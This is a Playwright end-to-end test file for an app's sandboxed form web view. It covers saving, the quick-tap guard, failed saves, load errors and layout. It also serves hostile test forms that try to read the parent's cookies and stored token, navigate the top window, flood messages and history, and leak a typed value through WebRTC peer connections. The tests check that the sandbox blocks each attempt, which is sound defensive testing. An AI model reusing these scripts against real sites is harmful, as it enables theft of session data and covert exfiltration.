// The form web view against the demo server: the server's form in a sandboxed frame, filled in and saved,
// the quick-tap guard, a failed save that keeps everything entered, hostile forms that stay inside their
// frame, and every way the form's content can fail to come.
import { createSocket } from 'node:dgram';
import type { FrameLocator, Page } from '@playwright/test';
import { clearFaults, fault, requests } from './support/demoServer';
import { expect, test } from './support/fixtures';
import { narrowScreen, picture, screenshotLooks, startPictures } from './support/screenshots';
import { chineseLocale, title, top } from './support/signIn';
import {
  addForm,
  formRows,
  iconToast,
  openForms,
  openTabs,
  paths,
  products,
  unexpected,
  warningToast,
} from './support/userForms';

const webView = (page: Page) => top(page).locator('.form-web-view');
const formFrame = (page: Page): FrameLocator => top(page).frameLocator('iframe.form-web-view-frame');
const saveAction = (page: Page) => top(page).locator('ion-button.form-web-view-save');
// The overlay drawn, or the blocker that holds taps off until it is.
const overlay = (page: Page) => page.locator('ion-loading, .tap-blocker');
const discardDialog = (page: Page) => page.locator('ion-modal.confirm-dialog');

/** From the attached forms: the form in a row, in the web view, loaded. */
async function openForm(page: Page, row = 0): Promise<void> {
  await formRows(page).nth(row).locator('.form-data-open').click();
  await expect(webView(page)).toBeVisible();
  await expect(overlay(page)).toHaveCount(0);
}

test('the crew fills in the checklist and saves it: the values sent as collected, shown again on reopening', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  await openForm(page);
  await expect(title(page)).toHaveText('Attached User Form');
  const form = formFrame(page);
  await expect(form.locator('h1')).toHaveText('Installation checklist');
  // Save shows light blue while pressed; let go elsewhere, it saves nothing.
  const save = await saveAction(page).boundingBox();
  if (!save) throw new Error('Save is not on screen');
  await page.mouse.move(save.x + save.width / 2, save.y + save.height / 2);
  await page.mouse.down();
  await expect
    .poll(() =>
      saveAction(page).evaluate((button) => {
        const native = button.shadowRoot?.querySelector('.button-native');
        return native ? getComputedStyle(native).backgroundColor : null;
      }),
    )
    .toBe('rgb(144, 202, 249)');
  await page.mouse.move(save.x + save.width / 2, save.y + 300);
  await page.mouse.up();
  // The form's own submit button is there, but hidden.
  await expect(form.locator('button')).toHaveCount(1);
  await expect(form.locator('button')).toBeHidden();

  await form.locator('input[name=matchesDrawing]').uncheck();
  await form.locator('input[name=bearing][value=shimmed]').check();
  await form.locator('input[name=installer]').fill('K. Lee');
  await saveAction(page).click();
  await expect(iconToast(page)).toContainText('Document save success');
  await expect(webView(page)).toHaveCount(0);
  await expect(title(page)).toHaveText('Attached User Form');

  const [saved] = await requests(serverAddress, paths.save);
  const body = saved.body as { userFormData: Record<string, unknown>[] };
  expect(Object.keys(body)).toEqual(['FormId', 'FormDataId', 'ContextFk', 'Description', 'userFormData']);
  expect(body).toMatchObject({ FormId: 201, ContextFk: products.installed.id });
  expect(body.userFormData).toEqual(
    expect.arrayContaining([
      { name: 'matchesDrawing', value: false, paramCode: 'CHK01' },
      { name: 'bearing', value: 'shimmed', columnName: 'BEARING_STATE' },
      { name: 'installer', value: 'K. Lee' },
    ]),
  );
  // One radio of the group is checked, so one entry; the sections' fieldsets give none.
  expect(body.userFormData.filter((field) => field.name === 'bearing')).toHaveLength(1);
  expect(body.userFormData.every((field) => 'value' in field)).toBe(true);

  expect(await requests(serverAddress, paths.save)).toHaveLength(1);
  await openForm(page);
  await expect(form.locator('input[name=matchesDrawing]')).not.toBeChecked();
  await expect(form.locator('input[name=bearing][value=shimmed]')).toBeChecked();
  await expect(form.locator('input[name=installer]')).toHaveValue('K. Lee');
  expect(consoleProblems).toEqual([]);
});

test('Save is refused within 2 s of the tap before; a failed save keeps the page and the text, and Save again succeeds', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  await openForm(page);
  const remarks = formFrame(page).locator('textarea[name=remarks]');
  await remarks.fill('Shimmed 4 mm at the east bearing');
  // The app's clock stands still between the taps, so the gaps are exactly as meant under any load.
  const start = Date.now();
  await page.clock.setFixedTime(start);
  await fault(serverAddress, { path: paths.save, status: 503 });
  await saveAction(page).click();
  await expect(iconToast(page)).toContainText('Document save failed');
  await expect(overlay(page)).toHaveCount(0);
  await expect(webView(page)).toBeVisible();
  await expect(remarks).toHaveValue('Shimmed 4 mm at the east bearing');

  await page.clock.setFixedTime(start + 1000);
  await saveAction(page).click();
  await expect(warningToast(page)).toContainText("Please don't tap too quickly");
  await expect(warningToast(page)).toHaveCount(0, { timeout: 5000 });
  // 1.5 s after the refused tap, which moved the time it is measured from.
  await page.clock.setFixedTime(start + 2500);
  await saveAction(page).click();
  await expect(warningToast(page)).toContainText("Please don't tap too quickly");
  expect(await requests(serverAddress, paths.save)).toHaveLength(1);

  await page.clock.setFixedTime(start + 5000);
  await saveAction(page).click();
  await expect(iconToast(page)).toContainText('Document save success');
  await expect(webView(page)).toHaveCount(0);
  const saves = await requests(serverAddress, paths.save);
  expect(saves).toHaveLength(2);
  expect((saves[1].body as { userFormData: unknown[] }).userFormData).toContainEqual({
    name: 'remarks',
    value: 'Shimmed 4 mm at the east bearing',
  });
  expect(unexpected(consoleProblems)).toEqual([]);
});

/** The frame's document, for what a locator cannot tell (its scrolling). */
const frameDocument = (page: Page) => {
  const frame = page.frames().find((candidate) => candidate.url().endsWith('/form-frame.html'));
  if (!frame) throw new Error('No form frame on the page');
  return frame;
};

/** How far the form could scroll sideways: nothing, on a readable form. */
const sidewaysScroll = (page: Page) =>
  frameDocument(page).evaluate(
    () => document.documentElement.scrollWidth - document.documentElement.clientWidth,
  );

test('a form with Chinese labels shows them, and both forms fit a 360 px screen without sideways scrolling', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await page.setViewportSize({ width: 360, height: 740 });
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.delivered.row);
  await addForm(page, '安装质量检查表', '二号楼');
  await openForm(page);
  const form = formFrame(page);
  await expect(form.locator('h1')).toHaveText('预制构件安装质量检查表');
  await expect(form.locator('label.check', { hasText: '表面无裂缝、无破损' })).toBeVisible();
  await expect(form.locator('legend').first()).toHaveText('外观检查');
  await expect(form.locator('button', { hasText: '提交' })).toBeHidden();
  expect(await sidewaysScroll(page)).toBeLessThanOrEqual(0);
  await top(page).getByRole('button', { name: 'Back' }).click();

  await addForm(page, 'Installation checklist', '');
  await openForm(page);
  await expect(formFrame(page).locator('h1')).toHaveText('Installation checklist');
  expect(await sidewaysScroll(page)).toBeLessThanOrEqual(0);
  expect(consoleProblems).toEqual([]);
});

for (const look of screenshotLooks) {
  const { name, zh } = look;
  test(`screenshots of the form web view: an English and a Chinese form, and the overlay, ${name}`, async ({
    page,
    appUrl,
    serverAddress,
  }) => {
    await startPictures(page, look, narrowScreen);
    const shot = (what: string) => picture(page, `form-web-view-${what}-${name}`);
    await openTabs(page, appUrl, serverAddress, zh ? chineseLocale : undefined);
    await openForms(page, products.delivered.row);
    await addForm(page, zh ? '安装检查表' : 'Installation checklist', '');
    await addForm(page, '安装质量检查表', '');
    // The newest first: the Chinese form, then the English one. Its content is held past the picture.
    await fault(serverAddress, { path: paths.content, delayMs: 6000 });
    // The creation's overlay has gone: the one pictured is the content's.
    await expect(overlay(page)).toHaveCount(0);
    await formRows(page).nth(1).locator('.form-data-open').click();
    await expect(overlay(page).locator('.loading-wrapper')).toBeVisible();
    await shot('overlay');
    await expect(overlay(page)).toHaveCount(0, { timeout: 15_000 });
    await expect(formFrame(page).locator('h1')).toHaveText('Installation checklist');
    await shot('english');
    await formFrame(page).locator('textarea[name=remarks]').scrollIntoViewIfNeeded();
    await shot('english-end');
    await top(page).locator('.app-bar ion-buttons[slot="start"] ion-button').click();
    await openForm(page, 0);
    await expect(formFrame(page).locator('h1')).toHaveText('预制构件安装质量检查表');
    await shot('chinese');
  });
}

const errorView = (page: Page) => top(page).getByTestId('error-view');

/** A Save tap that can only fail: the overlay goes, the failure toast shows, nothing is sent, the page stays. */
async function saveFails(page: Page, serverAddress: string): Promise<void> {
  const sent = (await requests(serverAddress, paths.save)).length;
  await saveAction(page).click();
  await expect(iconToast(page)).toContainText('Document save failed');
  await expect(overlay(page)).toHaveCount(0);
  await expect(webView(page)).toBeVisible();
  expect(await requests(serverAddress, paths.save)).toHaveLength(sent);
}

for (const [what, trouble] of [
  ['fails', { status: 503 }],
  ['drops the connection', { drop: true }],
  ['answers a JSON object', { status: 200, contentType: 'application/json', body: '{"html":"<form>"}' }],
  ['answers nothing', { status: 200, contentType: 'text/html', body: '' }],
] as const) {
  test(`when the form's content ${what}: the error view with Retry, Save fails and sends nothing, Retry loads it`, async ({
    page,
    appUrl,
    serverAddress,
    consoleProblems,
  }) => {
    await openTabs(page, appUrl, serverAddress);
    await openForms(page, products.installed.row);
    await fault(serverAddress, { path: paths.content, ...trouble });
    await formRows(page).locator('.form-data-open').click();
    await expect(errorView(page)).toBeVisible();
    await expect(overlay(page)).toHaveCount(0);
    await expect(top(page).locator('iframe')).toHaveCount(0);
    await clearFaults(serverAddress);
    await saveFails(page, serverAddress);
    await errorView(page).getByRole('button', { name: 'Retry' }).click();
    await expect(formFrame(page).locator('h1')).toHaveText('Installation checklist');
    await expect(overlay(page)).toHaveCount(0);
    expect(unexpected(consoleProblems)).toEqual([]);
  });
}

test("a held content fetch keeps the overlay until its answer or a back press, and ends it at the request's deadline", async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await page.clock.install();
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  await fault(serverAddress, { path: paths.content, delayMs: 1500 });
  await formRows(page).locator('.form-data-open').click();
  await expect(overlay(page).locator('.loading-wrapper')).toBeVisible();
  await expect(formFrame(page).locator('h1')).toHaveText('Installation checklist', { timeout: 15_000 });
  await expect(overlay(page)).toHaveCount(0);
  await top(page).getByRole('button', { name: 'Back' }).click();

  // A back press while the form loads leaves the page, and its overlay goes with it.
  await fault(serverAddress, { path: paths.content, delayMs: 3000 });
  await formRows(page).locator('.form-data-open').click();
  await expect(overlay(page).locator('.loading-wrapper')).toBeVisible();
  await page.goBack();
  await expect(webView(page)).toHaveCount(0);
  await expect(overlay(page)).toHaveCount(0);
  await expect(formRows(page)).toHaveCount(1);

  await fault(serverAddress, { path: paths.content, delayMs: 90_000 });
  await formRows(page).locator('.form-data-open').click();
  await expect(overlay(page).locator('.loading-wrapper')).toBeVisible();
  await page.clock.fastForward(61_000);
  await expect(errorView(page)).toContainText('Request timeout');
  await expect(overlay(page)).toHaveCount(0);
  await expect(errorView(page).getByRole('button', { name: 'Retry' })).toBeVisible();
  expect(unexpected(consoleProblems)).toEqual([]);
});

/** A form of the server's, as HTML, that the next content request answers with. */
const serveForm = (serverAddress: string, html: string) =>
  fault(serverAddress, {
    path: paths.content,
    status: 200,
    contentType: 'text/html; charset=utf-8',
    body: html,
  });

const hostileForm = `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Checklist</title></head><body>
<form action="/services/steal" method="post"><input name="note" value="hostile-form-marker"><button type="submit">Send</button></form>
<pre id="results"></pre>
<script>
  var results = {};
  function attempt(name, run) {
    try { results[name] = String(run()); } catch (error) { results[name] = error.name; }
  }
  attempt('parentDocument', function () { return parent.document.cookie; });
  attempt('parentStorage', function () { return parent.localStorage.getItem('token'); });
  attempt('localStorage', function () { return localStorage.length; });
  attempt('cookie', function () { return document.cookie; });
  attempt('top', function () { top.location = 'https://example.invalid/'; return 'navigated'; });
  attempt('popup', function () { return window.open('https://example.invalid/') === null ? 'blocked' : 'opened'; });
  attempt('submit', function () { document.forms[0].submit(); return 'called'; });
  // An answer the app never asked for.
  parent.postMessage({ montivoForm: 'collected', id: 1, result: '{"name":"forged","value":"x"}' }, '*');
  fetch('/services/basics/api/2.0/logon', { method: 'POST', body: '{}' }).then(
    function () { results.fetch = 'fetched'; },
    function () { results.fetch = 'refused'; }
  ).then(function () { document.getElementById('results').textContent = JSON.stringify(results); });
</script>
</body></html>`;

test('a hostile form stays inside its frame: no app document, storage, top navigation, network or submission', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
  policyViolations,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  const appAddress = page.url();
  const logons = (await requests(serverAddress, '/services/basics/api/2.0/logon')).length;
  await serveForm(serverAddress, hostileForm);
  await openForm(page);
  // Sandboxed by the frame itself (scripts only), and by the frame page's own policy on this host.
  await expect(top(page).locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts');
  const results = formFrame(page).locator('#results');
  await expect(results).not.toHaveText('');
  expect(JSON.parse((await results.textContent()) ?? '{}')).toEqual({
    parentDocument: 'SecurityError',
    parentStorage: 'SecurityError',
    localStorage: 'SecurityError',
    cookie: 'SecurityError',
    top: 'SecurityError',
    popup: 'blocked',
    submit: 'called',
    fetch: 'refused',
  });
  // The submission was called, and the sandbox sent nothing: the frame still shows the form.
  await expect(formFrame(page).locator('input[name=note]')).toHaveValue('hostile-form-marker');
  expect(page.url()).toBe(appAddress);
  await expect(webView(page)).toBeVisible();
  expect(await requests(serverAddress, '/services/basics/api/2.0/logon')).toHaveLength(logons);
  expect(await requests(serverAddress, '/services/steal')).toEqual([]);
  // The server's HTML never became part of the app's page or its storage.
  expect(
    await page.evaluate(() =>
      [document.documentElement.outerHTML, JSON.stringify(localStorage), JSON.stringify(sessionStorage)].some(
        (text) => text.includes('hostile-form-marker'),
      ),
    ),
  ).toBe(false);

  // Save sends what the form holds, not the answer it forged.
  await saveAction(page).click();
  await expect(iconToast(page)).toContainText('Document save success');
  const [saved] = (await requests(serverAddress, paths.save)).slice(-1);
  expect((saved.body as { userFormData: unknown[] }).userFormData).toEqual([
    { name: 'note', value: 'hostile-form-marker' },
    { name: '', value: '' },
  ]);

  // What the browser refused on the form's behalf, and nothing else.
  expect(policyViolations.length).toBeGreaterThan(0);
  for (const violation of policyViolations)
    expect(violation).toMatch(/default-src 'none'|Refused to connect/);
  policyViolations.length = 0;
  const refusals = /sandboxed|Unsafe attempt to initiate navigation|Content Security Policy|Failed to fetch/;
  expect(unexpected(consoleProblems).filter((problem) => !refusals.test(problem))).toEqual([]);
});

test('a form whose collector does not answer, or answers with what is not JSON, fails its save and keeps the page', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  const form = (script: string) =>
    `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><form><input name="a" value="1"></form><script>${script}</script></body></html>`;
  for (const script of [
    // Once loaded, the form writes itself anew, which ends every listener of the collector's.
    'window.addEventListener(\'load\', function () { setTimeout(function () { document.open(); document.write(\'<form><input name="a" value="1"></form>\'); document.close(); }); });',
    'window.__SendFormData = function () { return \'{"name":"a",\'; };',
    'window.__SendFormData = function () { throw new Error("broken"); };',
  ]) {
    await serveForm(serverAddress, form(script));
    await openForm(page);
    await expect(formFrame(page).locator('input[name=a]')).toHaveValue('1');
    await saveFails(page, serverAddress);
    await top(page).getByRole('button', { name: 'Back' }).click();
    await expect(webView(page)).toHaveCount(0);
  }
  expect(consoleProblems).toEqual([]);
});

test('the field being typed in stays in view when the on-screen keyboard shrinks the page, below or above', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await page.setViewportSize({ width: 360, height: 740 });
  await openTabs(page, appUrl, serverAddress);
  // The page shrinks above the keyboard rather than the keyboard covering it.
  await expect(page.locator('meta[name=viewport]')).toHaveAttribute(
    'content',
    /interactive-widget=resizes-content/,
  );
  await openForms(page, products.installed.row);
  await openForm(page);
  const frame = frameDocument(page);
  await formFrame(page).locator('input[name=shimMm]').fill('');
  /** Scrolls the form so that the shim height field's top lies at `top` in the frame; focuses it. */
  const placeField = (top: number) =>
    frame.evaluate((at) => {
      const field = document.querySelector<HTMLInputElement>('input[name=shimMm]');
      if (!field) throw new Error('No shim height field');
      document.scrollingElement?.scrollBy(0, field.getBoundingClientRect().top - at);
      field.focus({ preventScroll: true });
    }, top);
  const fieldInView = () =>
    frame.evaluate(() => {
      const box = document.querySelector('input[name=shimMm]')?.getBoundingClientRect();
      return box !== undefined && box.top >= 0 && box.bottom <= window.innerHeight;
    });

  // The field lies at a fraction of a pixel, which scrolling by whole pixels rounds one way or the other:
  // the form is moved by half a pixel for a second round, so that one of them rounds up.
  for (const shift of [0, 0.5]) {
    await frame.evaluate((by) => {
      document.documentElement.style.paddingTop = `${by}px`;
    }, shift);
    for (const [where, top, before, after, seenBefore] of [
      ['low on the screen, where the keyboard comes', 560, 740, 400, true],
      // The keyboard is open and the form scrolled on past the field; the keyboard grows its suggestions.
      ['above the top of the shrunk form', -60, 400, 360, false],
    ] as const) {
      const what = `${where}, moved by ${shift} px`;
      await page.setViewportSize({ width: 360, height: before });
      // The frame has its new height, and the resize has been handled, before the field is placed.
      await expect.poll(() => frame.evaluate(() => window.innerHeight)).toBe(before - 56);
      await frame.evaluate(
        () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))),
      );
      await placeField(top);
      expect(await fieldInView(), what).toBe(seenBefore);
      await page.setViewportSize({ width: 360, height: after });
      await expect.poll(fieldInView, { message: what }).toBe(true);
    }
  }
  await page.keyboard.type('12');
  await expect(formFrame(page).locator('input[name=shimMm]')).toHaveValue('12');
  expect(consoleProblems).toEqual([]);
});

/** How long the app's page takes to draw a frame and answer, in ms. */
const frameRoundTrip = (page: Page) =>
  page.evaluate(
    () =>
      new Promise<number>((done) => {
        const start = performance.now();
        requestAnimationFrame(() => setTimeout(() => done(performance.now() - start)));
      }),
  );

const floodingForm = `<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<p><a id="toc" href="#remarks">To the remarks</a></p>
<form><input name="inspector"><textarea id="remarks" name="remarks"></textarea></form>
<p id="flooded"></p>
<p hidden>${'Padding, as a form with its pictures and help texts has. '.repeat(4000)}</p>
<script>
  history.pushState({ step: 1 }, '', '?step=1');
  history.pushState({ step: 2 }, '', '?step=2');
  window.addEventListener('load', function () {
    setTimeout(function () {
      for (var post = 0; post < 5000; post++) {
        parent.postMessage({ montivoForm: 'ready' }, '*');
        parent.postMessage({ montivoForm: 'loaded' }, '*');
        parent.postMessage({ montivoForm: 'written' }, '*');
      }
      history.pushState({ step: 3 }, '', '?step=3');
      history.back();
      document.getElementById('flooded').textContent = 'flooded';
    });
  });
</script>
</body></html>`;

test('a form that floods the frame messages and pushes history entries: the app answers at once, keeps the entries, and back leaves once asked', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  const entries = await page.evaluate(() => history.length);
  await serveForm(serverAddress, floodingForm);
  await openForm(page);
  const form = formFrame(page);
  await form.locator('input[name=inspector]').fill('K. Lee');
  await expect(form.locator('#flooded')).toHaveText('flooded');
  // The app has the flood behind it or under way, and draws and answers within a frame or two.
  for (let probe = 0; probe < 5; probe++) expect(await frameRoundTrip(page)).toBeLessThan(150);
  await form.locator('textarea[name=remarks]').fill('Shimmed 4 mm');
  // A link to a place in the form scrolls there, adding no entry either.
  await form.locator('#toc').click();
  // Past the load deadline the form and its entries stay: no report was taken twice.
  await page.waitForTimeout(11_000);
  await expect(errorView(page)).toHaveCount(0);
  await expect(form.locator('input[name=inspector]')).toHaveValue('K. Lee');
  await expect(form.locator('textarea[name=remarks]')).toHaveValue('Shimmed 4 mm');
  expect(await page.evaluate(() => history.length)).toBe(entries);
  // One back press leaves the page, once the crew has said the entries may go.
  await page.goBack();
  await expect(discardDialog(page)).toContainText('Discard the changes?');
  await discardDialog(page).getByRole('button', { name: 'Discard' }).click();
  await expect(webView(page)).toHaveCount(0);
  await expect(formRows(page)).toHaveCount(1);
  expect(consoleProblems).toEqual([]);
});

/** A form that moves its own address by its fragment, which adds history entries no script can forbid. */
const fragmentForm = `<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<form><input name="inspector"></form>
<p id="moved"></p>
<script>
  window.addEventListener('load', function () {
    location.hash = '#first';
    location.href = '#second';
    setTimeout(function () {
      location.hash = '#third';
      document.getElementById('moved').textContent = 'moved';
    }, 300);
  });
</script>
</body></html>`;

test('a form that moves its address by its fragment still leaves at one back press once asked, its entries kept until then', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  await serveForm(serverAddress, fragmentForm);
  await openForm(page);
  const form = formFrame(page);
  await form.locator('input[name=inspector]').fill('K. Lee');
  await expect(form.locator('#moved')).toHaveText('moved');
  await expect(form.locator('input[name=inspector]')).toHaveValue('K. Lee');
  // The app has seen the entries the frame added, as it would within a moment of a person's tap.
  await page.waitForTimeout(500);
  // The browser's back, which steps the joint history whichever frame's entry is last; the entries may go.
  await page.evaluate(() => history.back());
  await expect(discardDialog(page)).toContainText('Discard the changes?');
  await discardDialog(page).getByRole('button', { name: 'Discard' }).click();
  await expect(webView(page)).toHaveCount(0);
  await expect(formRows(page)).toHaveCount(1);
  // The frame's entries left behind swallow no later back press either.
  await page.evaluate(() => history.back());
  await expect(top(page).locator('ion-button.product-detail-button')).toBeVisible();
  expect(consoleProblems).toEqual([]);
});

/** A UDP socket of the test's, on this machine: what a peer connection would send to its servers. */
async function udpListener() {
  const socket = createSocket('udp4');
  const packets: Buffer[] = [];
  socket.on('message', (packet) => packets.push(packet));
  await new Promise<void>((bound) => socket.bind(0, '127.0.0.1', bound));
  return { port: socket.address().port, packets, close: () => socket.close() };
}

/** A form that tries a peer connection to `port` in its own window and in every kind of frame it can make. */
const peerConnectionForm = (port: number) => {
  // The user name carries a typed value out, as a TURN server would see it.
  const connect = `function connect(where, scope) {
    var Connection = scope.RTCPeerConnection || scope.webkitRTCPeerConnection;
    if (!Connection) return where + ': none';
    var field = document.querySelector('input');
    var connection = new Connection({ iceServers: [
      { urls: 'stun:127.0.0.1:${port}' },
      { urls: 'turn:127.0.0.1:${port}?transport=udp', username: field ? field.value : where, credential: 'x' }
    ] });
    connection.createDataChannel('out');
    connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); });
    return where + ': connecting';
  }`;
  const childDocument = (where: string) => `<script>${connect}; connect('${where}', window);</${'script'}>`;
  const asAttribute = (html: string) => html.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
  const asScriptText = (html: string) => JSON.stringify(html).replace(/</g, '\\u003c');
  const framed = (where: string) => `<iframe srcdoc="${asAttribute(childDocument(where))}"></iframe>`;
  return `<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<form><input name="note" value="typed-field-value"></form>
<div id="declared"><template shadowrootmode="open">${framed('declared')}</template></div>
${framed('parsed')}
<pre id="results"></pre>
<script>
  ${connect}
  var results = [connect('frame', window)];
  var made = document.createElement('iframe');
  made.srcdoc = ${asScriptText(childDocument('made'))};
  document.body.appendChild(made);
  var blank = document.createElement('iframe');
  document.body.appendChild(blank);
  try { results.push(connect('blank', blank.contentWindow)); } catch (error) { results.push('blank: ' + error.name); }
  var host = document.createElement('div');
  document.body.appendChild(host);
  host.attachShadow({ mode: 'closed' }).innerHTML = ${asScriptText(framed('shadow'))};
  document.getElementById('declared').innerHTML += ${asScriptText(framed('inner'))};
  setTimeout(function () {
    results.push('frames: ' + document.querySelectorAll('iframe').length);
    results.push('declared shadow: ' + (document.getElementById('declared').shadowRoot !== null));
    document.getElementById('results').textContent = results.join('\\n');
  }, 500);
</script>
</body></html>`;
};

test('a form that opens peer connections, in its frame or in frames of its own, reaches nothing', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  const listener = await udpListener();
  try {
    await openTabs(page, appUrl, serverAddress);
    await openForms(page, products.installed.row);
    await serveForm(serverAddress, peerConnectionForm(listener.port));
    await openForm(page);
    const results = formFrame(page).locator('#results');
    await expect(results).not.toHaveText('');
    expect((await results.textContent())?.split('\n')).toEqual([
      'frame: none',
      // The frame it made has an origin of its own in the sandbox, and is taken out before it loads.
      'blank: SecurityError',
      'frames: 0',
      'declared shadow: false',
    ]);
    await page.waitForTimeout(3000);
    expect(listener.packets).toHaveLength(0);
    expect(unexpected(consoleProblems)).toEqual([]);
  } finally {
    listener.close();
  }
});

test('a 20 MB form opens, however long its frame takes to parse it, and the app answers meanwhile', async ({
  page,
  appUrl,
  serverAddress,
  consoleProblems,
}) => {
  test.setTimeout(120_000);
  const rows: string[] = [];
  for (let row = 0; row < 20_000; row++)
    rows.push(`<tr><td>Element ${row}</td><td><input name="e${row}" value="ok"></td></tr>`);
  const notes = 'Bearing checked, grout level. '.repeat(640_000);
  const html = `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><h1>Site log</h1><form><table>${rows.join('\n')}</table><textarea name="notes">${notes}</textarea></form></body></html>`;
  expect(html.length).toBeGreaterThan(20_000_000);
  await openTabs(page, appUrl, serverAddress);
  await openForms(page, products.installed.row);
  // The demo server takes small test bodies only: this one comes from the browser's side.
  await page.route(`**${paths.content}?*`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: html }),
  );
  await formRows(page).locator('.form-data-open').click();
  await expect(overlay(page).locator('.loading-wrapper')).toBeVisible();
  const opening = Date.now();
  await expect(formFrame(page).locator('h1')).toHaveText('Site log', { timeout: 90_000 });
  await expect(overlay(page)).toHaveCount(0, { timeout: 30_000 });
  console.log(`the 20 MB form opened ${Date.now() - opening} ms after its overlay showed`);
  await expect(errorView(page)).toHaveCount(0);
  await expect(formFrame(page).locator('input[name=e19999]')).toHaveValue('ok');
  expect(await frameRoundTrip(page)).toBeLessThan(150);
  expect(unexpected(consoleProblems)).toEqual([]);
});
